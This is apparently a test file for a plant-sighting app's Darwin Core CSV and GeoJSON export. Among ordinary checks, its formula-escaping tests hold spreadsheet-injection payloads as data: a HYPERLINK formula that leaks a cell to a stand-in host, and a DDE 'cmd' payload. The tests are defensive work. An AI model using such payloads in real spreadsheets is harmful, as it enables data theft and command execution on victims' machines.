import { parse } from 'csv-parse/sync';
import { describe, expect, it } from 'vitest';
import {
  DWC_COLUMNS,
  exportNames,
  formulaSafe,
  occurrenceOf,
  occurrencesCsv,
  occurrencesGeoJson,
  rankOf,
  unFormulaSafe,
  type ExportedSighting,
} from './darwinCore';

const sighting = (over: Partial<ExportedSighting> = {}): ExportedSighting => ({
  occurrenceID: '5b0f6a9e-3c1d-4e7a-9f2b-1a2b3c4d5e6f',
  scientificName: 'Primula hallamii Orlev',
  vernacularName: 'Hallam primrose',
  eventDate: '2026-06-14T09:30:00+02:00',
  latitude: 46.520113,
  longitude: 7.954021,
  uncertainty: 12,
  remarks: '',
  photoCount: 2,
  family: 'Primulaceae',
  scientificNameAuthorship: 'Orlev',
  taxonRank: '',
  individualCount: null,
  habitat: '',
  modified: '2026-06-14T07:31:00.000Z',
  ...over,
});
const WHO = { recordedBy: 'Ana Šimić', licence: 'CC0-1.0' as const };

describe('Darwin Core occurrences', () => {
  it('carries the standard terms and values', () => {
    expect(occurrenceOf(sighting({ individualCount: 4, habitat: 'scree' }), WHO)).toEqual({
      occurrenceID: '5b0f6a9e-3c1d-4e7a-9f2b-1a2b3c4d5e6f',
      basisOfRecord: 'HumanObservation',
      occurrenceStatus: 'present',
      scientificName: 'Primula hallamii Orlev',
      scientificNameAuthorship: 'Orlev',
      taxonRank: 'species',
      kingdom: 'Plantae',
      family: 'Primulaceae',
      vernacularName: 'Hallam primrose',
      eventDate: '2026-06-14T09:30:00+02:00',
      decimalLatitude: '46.520113',
      decimalLongitude: '7.954021',
      coordinateUncertaintyInMeters: '12',
      geodeticDatum: 'EPSG:4326',
      countryCode: '',
      minimumElevationInMeters: '',
      maximumElevationInMeters: '',
      verbatimElevation: '',
      individualCount: '4',
      habitat: 'scree',
      occurrenceRemarks: '',
      recordedBy: 'Ana Šimić',
      license: 'http://creativecommons.org/publicdomain/zero/1.0/legalcode',
      modified: '2026-06-14T07:31:00.000Z',
      institutionCode: '',
      datasetName: '',
    });
  });

  it('leaves position, datum and count empty for a sighting without them', () => {
    const r = occurrenceOf(sighting({ latitude: null, longitude: null, uncertainty: null }), WHO);
    expect([r.decimalLatitude, r.decimalLongitude, r.coordinateUncertaintyInMeters, r.geodeticDatum, r.individualCount]).toEqual([
      '',
      '',
      '',
      '',
      '',
    ]);
  });

  it.each([
    ['Draba nivalis', 'species'],
    ['Silene acaulis subsp. kelbrinensis', 'subspecies'],
    ['Saxifraga oppositifolia var. alba', 'variety'],
    ['Gentiana verna f. alba Hegi', 'form'],
  ])('takes the rank of %j from its name: %s', (name, rank) => {
    expect(rankOf(name)).toBe(rank);
  });

  it.each([
    ['=HYPERLINK("http://x.invalid/?leak="&A2,"Open")', `'=HYPERLINK("http://x.invalid/?leak="&A2,"Open")`],
    ['+SUM(1,2)', "'+SUM(1,2)"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\tx', "'\tx"],
    ['\rx', "'\rx"],
    ['Draba nivalis', 'Draba nivalis'],
    ['x=1', 'x=1'],
    ['', ''],
  ])('a catalogue value %j is written %j, and read back as it was', (value, written) => {
    expect(formulaSafe(value)).toBe(written);
    expect(unFormulaSafe(written)).toBe(value);
  });

  it('guards catalogue names against formulas in the CSV only: the records, archive and GeoJSON keep them exact', () => {
    const names = { scientificName: '=cmd|" /C calc"!A0', vernacularName: '+SUM(1,2)', family: '@x', remarks: '=1+1', habitat: '-wet' };
    const r = occurrenceOf(sighting(names), { recordedBy: '=me', licence: 'CC-BY-4.0' });
    expect([r.scientificName, r.vernacularName, r.family, r.occurrenceRemarks, r.habitat]).toEqual(Object.values(names));
    const [row] = parse(occurrencesCsv([r]), { columns: true, bom: true }) as Record<string, string>[];
    expect([row.scientificName, row.vernacularName, row.family, row.occurrenceRemarks, row.habitat, row.recordedBy]).toEqual([
      '\'=cmd|" /C calc"!A0',
      "'+SUM(1,2)",
      "'@x",
      '=1+1',
      '-wet',
      '=me',
    ]);
    // A graft chimaera's name begins with "+": data for a portal, not a formula.
    expect(occurrenceOf(sighting({ scientificName: '+ Laburnocytisus adamii' }), WHO).scientificName).toBe('+ Laburnocytisus adamii');
  });

  it.each([
    ['Orlev (syn. Primula farinosa var. alpestris Vask.)', 'Primula hallamii Orlev', 'Orlev', 'Primula hallamii Orlev'],
    ['Orlev', 'Primula hallamii Orlev (syn. Primula farinosa var. alpestris Vask.)', 'Orlev', 'Primula hallamii Orlev'],
    ['(syn. Draba kelbrinensis Hallam)', 'Draba nivalis', '', 'Draba nivalis'],
  ])('leaves the synonym out of author %j and name %j', (author, name, wantAuthor, wantName) => {
    const r = occurrenceOf(sighting({ scientificName: name, scientificNameAuthorship: author }), WHO);
    expect([r.scientificNameAuthorship, r.scientificName]).toEqual([wantAuthor, wantName]);
  });

  it.each<[number | null, string]>([
    [12, '12'],
    [0.5, '0.5'],
    [0, ''],
    [null, ''],
  ])('writes an accuracy of %j m as uncertainty %j (portals refuse 0)', (uncertainty, written) => {
    expect(occurrenceOf(sighting({ uncertainty }), WHO).coordinateUncertaintyInMeters).toBe(written);
  });

  it('reads back from the CSV unchanged, whatever the note holds; the CSV starts with a byte-order mark', () => {
    const remarks = [
      'plain',
      'with, comma',
      'a "quoted" word',
      'two\nlines',
      'a\ttab',
      ' leading blank',
      'trailing blank ',
      'naïve ü — ∅ Ледник 雪',
      '',
    ];
    const records = remarks.map((r, i) => occurrenceOf(sighting({ remarks: r, occurrenceID: `id-${i}` }), WHO));
    const csv = occurrencesCsv(records);
    expect(csv.startsWith('\uFEFF' + DWC_COLUMNS.join(',') + '\r\n')).toBe(true);
    expect(parse(csv, { columns: true, skip_empty_lines: true, bom: true })).toEqual(records);
  });

  it('writes GeoJSON points longitude first, numbers as numbers, and no geometry where there is no position', () => {
    const doc = JSON.parse(
      occurrencesGeoJson([
        occurrenceOf(sighting({ individualCount: 3 }), WHO),
        occurrenceOf(sighting({ occurrenceID: 'x', latitude: null, longitude: null, uncertainty: null }), WHO),
      ]),
    );
    expect(doc.type).toBe('FeatureCollection');
    expect(doc.features.map((f: any) => f.geometry)).toEqual([{ type: 'Point', coordinates: [7.954021, 46.520113] }, null]);
    const [p, q] = doc.features.map((f: any) => f.properties);
    expect([p.decimalLatitude, p.decimalLongitude, p.coordinateUncertaintyInMeters, p.individualCount, p.basisOfRecord]).toEqual([
      46.520113,
      7.954021,
      12,
      3,
      'HumanObservation',
    ]);
    expect([q.decimalLatitude, q.coordinateUncertaintyInMeters, q.individualCount]).toEqual([null, null, null]);
  });

  it.each<[Partial<ExportedSighting>, [string, string, string], number[] | null]>([
    // A device's reading above the WGS 84 ellipsoid is the one height a GeoJSON position may carry.
    [
      { elevation: 1834, elevationAccuracy: 8, elevationAboveEllipsoid: true },
      ['1834', '1834', '1834 m above the WGS 84 ellipsoid ± 8 m'],
      [7.954021, 46.520113, 1834],
    ],
    // A typed height (above sea level) stays out of the position.
    [
      { elevation: 1790.5, elevationAccuracy: null, elevationAboveEllipsoid: false },
      ['1790.5', '1790.5', '1790.5 m'],
      [7.954021, 46.520113],
    ],
    [{ elevation: -12, elevationAccuracy: 3 }, ['-12', '-12', '-12 m ± 3 m'], [7.954021, 46.520113]],
    [{ elevation: null }, ['', '', ''], [7.954021, 46.520113]],
    // Without a position, no geometry, whatever the height.
    [
      { elevation: 1834, elevationAboveEllipsoid: true, latitude: null, longitude: null, uncertainty: null },
      ['1834', '1834', '1834 m above the WGS 84 ellipsoid'],
      null,
    ],
  ])('writes the altitude of %j as both limits and the verbatim text, and into GeoJSON as allowed', (over, terms, coordinates) => {
    const r = occurrenceOf(sighting(over), WHO);
    expect([r.minimumElevationInMeters, r.maximumElevationInMeters, r.verbatimElevation]).toEqual(terms);
    const [feature] = JSON.parse(occurrencesGeoJson([r])).features;
    expect(feature.geometry?.coordinates ?? null).toEqual(coordinates);
    expect(feature.properties.minimumElevationInMeters).toBe(terms[0] === '' ? null : Number(terms[0]));
  });

  it('names the files by the second of the export, so two of one day keep apart', () => {
    const a = exportNames(new Date(2026, 5, 14, 9, 30, 5));
    expect(a).toEqual({
      csv: 'sylvenna-sightings-2026-06-14-093005.csv',
      geojson: 'sylvenna-sightings-2026-06-14-093005.geojson',
      zip: 'sylvenna-sightings-2026-06-14-093005.zip',
    });
    expect(exportNames(new Date(2026, 5, 14, 17, 2, 0)).zip).not.toBe(a.zip);
  });
});
